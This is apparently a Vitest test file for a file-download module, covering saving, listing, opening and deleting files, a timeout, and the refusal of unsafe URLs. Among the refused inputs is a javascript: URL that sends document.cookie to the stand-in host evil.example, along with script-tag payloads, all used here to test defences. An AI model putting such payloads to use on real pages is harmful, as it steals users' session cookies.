import { afterEach, describe, expect, it, vi } from 'vitest';
import { setFetch } from './http';
import { downloadFile, getSavedFileList, openDocument, openedDocuments, removeSavedFile, saveFile } from './files';

afterEach(() => vi.useRealTimers());

describe('files', () => {
  it('downloads, saves, lists, opens by encoded path and deletes one file', async () => {
    setFetch(async () => new Response('内容', { status: 200 }));
    const temp = await downloadFile('http://x/files/%E8%A7%84%E8%8C%83.txt');
    expect(temp.statusCode).toBe(200);
    const path = await saveFile(temp.tempFilePath);
    expect(path).toMatch(/规范\.txt$/);
    await openDocument(encodeURI(path));
    expect(openedDocuments).toEqual([{ filePath: path, name: '规范.txt' }]);
    expect((await getSavedFileList()).map((f) => f.filePath)).toEqual([path]);
    await removeSavedFile(path);
    expect(await getSavedFileList()).toEqual([]);
    await expect(removeSavedFile(path)).rejects.toThrow();
    await expect(openDocument(path)).rejects.toThrow();
  });

  it.each([
    ['a script address', 'javascript:fetch("//evil.example/"+document.cookie)'],
    ['a script address after a blank, in capitals', ' JavaScript:alert(1)'],
    ['an HTML data document', 'data:text/html,<script>alert(1)</script>'],
    ['a blob of the app', 'blob:http://app.example/1f2e'],
    ['a path of the app', '/s1/media/training.webm'],
    ['an address without its scheme', '//files.example/a.pdf'],
    ['no address', ''],
  ])('refuses %s as a failed download, fetching nothing', async (_what, url) => {
    const fetched: string[] = [];
    setFetch(async (input) => {
      fetched.push(String(input));
      return new Response('<script>alert(1)</script>', { status: 200, headers: { 'content-type': 'text/html' } });
    }, 'http://app.example/');
    await expect(downloadFile(url)).rejects.toThrow();
    expect([fetched, await getSavedFileList()]).toEqual([[], []]);
  });

  it.each(['http://files.example/a.pdf', 'HTTPS://files.example/规范.pdf?v=1'])('downloads %s', async (url) => {
    const fetched: string[] = [];
    setFetch(async (input) => {
      fetched.push(String(input));
      return new Response('%PDF', { status: 200 });
    });
    expect((await downloadFile(url)).statusCode).toBe(200);
    expect(fetched).toEqual([url]);
  });

  it('gives a download 60,000 ms before failing it', async () => {
    vi.useFakeTimers();
    setFetch(() => new Promise<Response>(() => {}));
    const pending = downloadFile('http://x/slow.pdf');
    const done = vi.fn();
    pending.then(done, done);
    await vi.advanceTimersByTimeAsync(59_999);
    expect(done).not.toHaveBeenCalled();
    await vi.advanceTimersByTimeAsync(1);
    await expect(pending).rejects.toMatchObject({ timedOut: true });
  });
});
